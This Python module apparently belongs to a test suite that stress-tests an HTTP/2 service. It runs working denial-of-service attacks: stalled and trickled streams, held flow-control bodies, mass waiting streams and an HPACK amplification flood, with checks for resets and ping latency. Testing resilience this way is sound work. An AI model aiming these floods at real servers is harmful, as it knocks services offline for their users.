"""Attacks that abuse HTTP/2 itself: start bodies sent as fast as the windows
allow and left open, streams left open or trickled, streams that wait for the
start-body budget, and HPACK references that decode to far more than they cost."""

import select
import socket
import threading
import time

from .common import (MIB, P99_GOAL_RATIO, Attack, HOST, PORT, cpu_seconds, fmt_ms, join_all,
                     percentile, ping_loop, run_threads)
from .h2client import (END_HEADERS, END_STREAM, GOAWAY, H2_PREFACE, HEADERS, SETTINGS,
                       H2Connection, h2_frame, hpack_int)

TITLE = "HTTP/2 abuse: open and stalled streams, the start-body budget, HPACK"


def attack_open_bodies(ctx, out):
    body = b'"' + b"a" * (MIB - 2) + b'"'
    hold = ctx.args.hold_seconds
    results = []

    def connection():
        try:
            conn = H2Connection(timeout=10)
        except OSError as error:
            results.append({"error": str(error)})
            return
        streams = [conn.request(b"POST", b"/start",
                                ((b"content-type", b"application/json"),), end_stream=False)
                   for _ in range(100)]
        send_until = time.monotonic() + 30
        hold_until = None
        while not conn.broken:
            now = time.monotonic()
            pending = [s for s in streams if s.sent < len(body) and not s.closed_by_peer]
            if hold_until is None and (not pending or now > send_until):
                hold_until = now + hold
            if hold_until is not None and now > hold_until:
                break
            for stream in pending:
                conn.send_data(stream, body[stream.sent:])
            conn.pump(0.01)
        results.append({"conn": conn, "streams": streams})
        conn.close()

    threads = run_threads([connection] * 4)
    left = join_all(threads, 30 + hold + 15)
    for i, r in enumerate(results, 1):
        if "error" in r:
            out.note(f"connection {i}: could not connect: {r['error']}")
            continue
        streams, conn = r["streams"], r["conn"]
        out.note(f"connection {i}: {sum(s.sent for s in streams) / MIB:.1f} MiB of body sent, "
                 f"{sum(s.sent >= len(body) for s in streams)} streams sent all 1 MiB, "
                 f"{sum(s.headers_at is not None for s in streams)} answered early, "
                 f"{sum(s.reset_at is not None for s in streams)} reset; "
                 f"GOAWAY {'yes' if conn.goaway_at else 'no'}; "
                 f"connection {conn.close_kind or 'open until we left'}")
    if left:
        out.note(f"{left} client threads still running after their time limit")


def attack_stalled_streams(ctx, out):
    cap = ctx.args.stall_seconds
    kinds = [("POST /start, HEADERS only", b"POST", b"/start", False),
             ("GET /ping, HEADERS without END_STREAM", b"GET", b"/ping", False),
             ("POST /start, 1 body byte per second", b"POST", b"/start", True)]
    probes = []
    for label, method, path, trickle in kinds:
        try:
            conn = H2Connection(timeout=10)
        except OSError as error:
            out.note(f"{label}: could not connect: {error}")
            continue
        headers = ((b"content-type", b"application/json"),) if method == b"POST" else ()
        stream = conn.request(method, path, headers, end_stream=False)
        probes.append((label, conn, stream, trickle))
    began = time.monotonic()
    next_byte = began
    while time.monotonic() - began < cap:
        now = time.monotonic()
        for _label, conn, stream, trickle in probes:
            conn.pump(0)
            if trickle and now >= next_byte and not stream.closed_by_peer:
                conn.send_data(stream, b'"' if stream.sent == 0 else b"a")
        if now >= next_byte:
            next_byte += 1.0
        if all(c.broken or s.closed_by_peer for _l, c, s, _t in probes):
            break
        time.sleep(0.05)
    out.extra["stall"] = []
    for label, conn, stream, trickle in probes:
        events = []
        if stream.reset_at is not None:
            events.append(f"stream reset (code {stream.reset_code}) after "
                          f"{stream.reset_at - conn.opened_at:.1f} s")
        if stream.headers_at is not None:
            events.append(f"answered (status {stream.status}) after "
                          f"{stream.headers_at - conn.opened_at:.1f} s")
        if conn.goaway_at is not None:
            events.append(f"GOAWAY (code {conn.goaway_code}) after "
                          f"{conn.goaway_at - conn.opened_at:.1f} s")
        if conn.closed_at is not None:
            events.append(f"connection {conn.close_kind} after "
                          f"{conn.closed_at - conn.opened_at:.1f} s")
        summary = "; ".join(events) or f"nothing within {cap} s"
        if trickle:
            summary += f" ({stream.sent} body bytes sent)"
        out.extra["stall"].append((label, summary))
        if not trickle:
            out.extra.setdefault("stall_closed", []).append(
                stream.reset_at is not None or conn.closed_at is not None)
        out.note(f"{label}: {summary}")
        conn.close()


def attack_waiting_start_streams(ctx, out):
    conns = []
    for _ in range(40):
        try:
            conn = H2Connection(timeout=10)
        except OSError as error:
            out.note(f"could not connect: {error}")
            break
        for _ in range(100):
            conn.request(b"POST", b"/start", ((b"content-type", b"application/json"),
                                              (b"content-length", b"1048576")), end_stream=False)
        conns.append(conn)
    until = time.monotonic() + ctx.args.hold_seconds + 2
    while time.monotonic() < until:
        for conn in conns:
            conn.pump(0)
        time.sleep(0.02)
    streams = [s for c in conns for s in c.streams.values()]
    out.note(f"{len(conns)} connections, {len(streams)} streams that announce 1 MiB and send "
             f"nothing; {sum(s.closed_by_peer for s in streams)} ended by the service; "
             f"{sum(c.broken for c in conns)} connections lost; held {ctx.args.hold_seconds + 2:g} s")
    for conn in conns:
        conn.close()
    out.extra["left_at"] = time.monotonic()


def hpack_amplifier(stop, counts, rate, refs):
    """One connection after another that sends 1-byte references to a 4,000-byte
    dynamic-table entry, `refs` to a HEADERS frame, at `rate` bytes per second."""
    entry = b"\x40" + hpack_int(5, 7) + b"x-big" + hpack_int(4000, 7) + b"a" * 4000
    fixed = b"\x82\x86\x84" + b"\x01" + hpack_int(9, 7) + b"127.0.0.1"
    while not stop.is_set():
        try:
            sock = socket.create_connection((HOST, PORT), timeout=5)
            sock.sendall(H2_PREFACE + h2_frame(SETTINGS, 0, 0))
            counts["connections"] += 1
            stream = 1
            pending = bytearray()
            sock.sendall(h2_frame(HEADERS, END_HEADERS | END_STREAM, stream, fixed + entry))
            sent_at = time.monotonic()
            budget = 0.0
            while not stop.is_set():
                stream += 2
                frame = h2_frame(HEADERS, END_HEADERS | END_STREAM, stream, fixed + b"\xbe" * refs)
                now = time.monotonic()
                budget += (now - sent_at) * rate
                sent_at = now
                if budget < len(frame):
                    time.sleep((len(frame) - budget) / rate)
                    continue
                budget -= len(frame)
                sock.sendall(frame)
                counts["bytes"] += len(frame)
                readable, _, _ = select.select([sock], [], [], 0)
                if readable:
                    data = sock.recv(1 << 16)
                    if not data:
                        counts["closed"] += 1
                        break
                    pending += data
                    while len(pending) >= 9 and len(pending) >= 9 + int.from_bytes(pending[:3], "big"):
                        length = int.from_bytes(pending[:3], "big")
                        if pending[3] == GOAWAY and pending[9 + 4:9 + 8] == b"\x00\x00\x00\x0b":
                            counts["calm"] += 1  # ENHANCE_YOUR_CALM
                        del pending[:9 + length]
        except OSError:
            counts["errors"] += 1
            time.sleep(0.05)
        finally:
            try:
                sock.close()
            except (OSError, UnboundLocalError):
                pass


def attack_hpack(ctx, out):
    interval = ctx.args.ping_interval_ms / 1000
    idle, idle_errors, stop = [], [], threading.Event()
    pinger = threading.Thread(target=ping_loop, args=(stop, idle, idle_errors, interval), daemon=True)
    pinger.start()
    time.sleep(3)
    stop.set()
    pinger.join(10)
    out.extra["idle_p99"] = percentile(idle, 0.99)
    out.note(f"ping idle p50 {fmt_ms(percentile(idle, 0.5))}, p99 {fmt_ms(percentile(idle, 0.99))}")
    worst_p99 = None
    # Large blocks meet the bound per block; blocks of 8 references stay under
    # it and meet the bound per connection.
    for refs in (2000, 8):
        during, during_errors, stop = [], [], threading.Event()
        counts = {"connections": 0, "bytes": 0, "closed": 0, "calm": 0, "errors": 0}
        cpu0 = cpu_seconds(ctx.service.pid)
        began = time.monotonic()
        attackers = run_threads([lambda: hpack_amplifier(stop, counts, 1.7 * MIB / 4, refs)] * 4)
        pinger = threading.Thread(target=ping_loop, args=(stop, during, during_errors, interval),
                                  daemon=True)
        pinger.start()
        time.sleep(ctx.args.slow_seconds / 2)
        stop.set()
        join_all(attackers + [pinger], 15)
        took = time.monotonic() - began
        cpu = (cpu_seconds(ctx.service.pid) or 0) - (cpu0 or 0)
        p99 = percentile(during + during_errors, 0.99)
        worst_p99 = p99 if worst_p99 is None or (p99 or 0) > worst_p99 else worst_p99
        out.note(f"{refs} references a block: {counts['bytes'] / MIB:.1f} MiB sent in {took:.1f} s on "
                 f"{counts['connections']} connections ({counts['closed']} closed by the service, "
                 f"{counts['calm']} GOAWAY ENHANCE_YOUR_CALM seen); service CPU {cpu:.1f} s "
                 f"({cpu / took * 100:.0f}% of one processor); ping p50 "
                 f"{fmt_ms(percentile(during, 0.5))}, p99 {fmt_ms(p99)}, {len(during_errors)} failed")
    out.extra["p99"] = worst_p99
    out.extra["left_at"] = time.monotonic()


def stalled_streams_goal(out):
    # Only the streams that send nothing count: a trickled body is slow, not
    # stalled.
    return all(out.extra.get("stall_closed", [False]))


def stalled_streams_summary(o):
    for label, summary in o.extra.get("stall", []):
        print(f"7. {label}: {summary}")


def hpack_goal(out):
    return out.p99_ratio is not None and out.p99_ratio <= P99_GOAL_RATIO


def hpack_summary(o):
    if "p99" in o.extra:
        ratio = o.p99_ratio
        print(f"12. ping p99: idle {fmt_ms(o.extra.get('idle_p99'))}, during {fmt_ms(o.extra['p99'])}, "
              f"ratio {'n/a' if ratio is None else f'{ratio:.1f}x'} (goal <= {P99_GOAL_RATIO}x)")


ATTACKS = {
    4: Attack(title="4 h2 conns x 100 streams x 1 MiB start body, left open",
              run=attack_open_bodies),
    7: Attack(title="h2 requests left open / body trickled 1 byte/s", run=attack_stalled_streams,
              goal=stalled_streams_goal, summary=stalled_streams_summary),
    9: Attack(title="4,000 h2 start streams waiting for the budget, then gone",
              run=attack_waiting_start_streams),
    12: Attack(title="HPACK: 1-byte references to a 4,000-byte entry, 4 conns", run=attack_hpack,
               goal=hpack_goal, summary=hpack_summary),
}
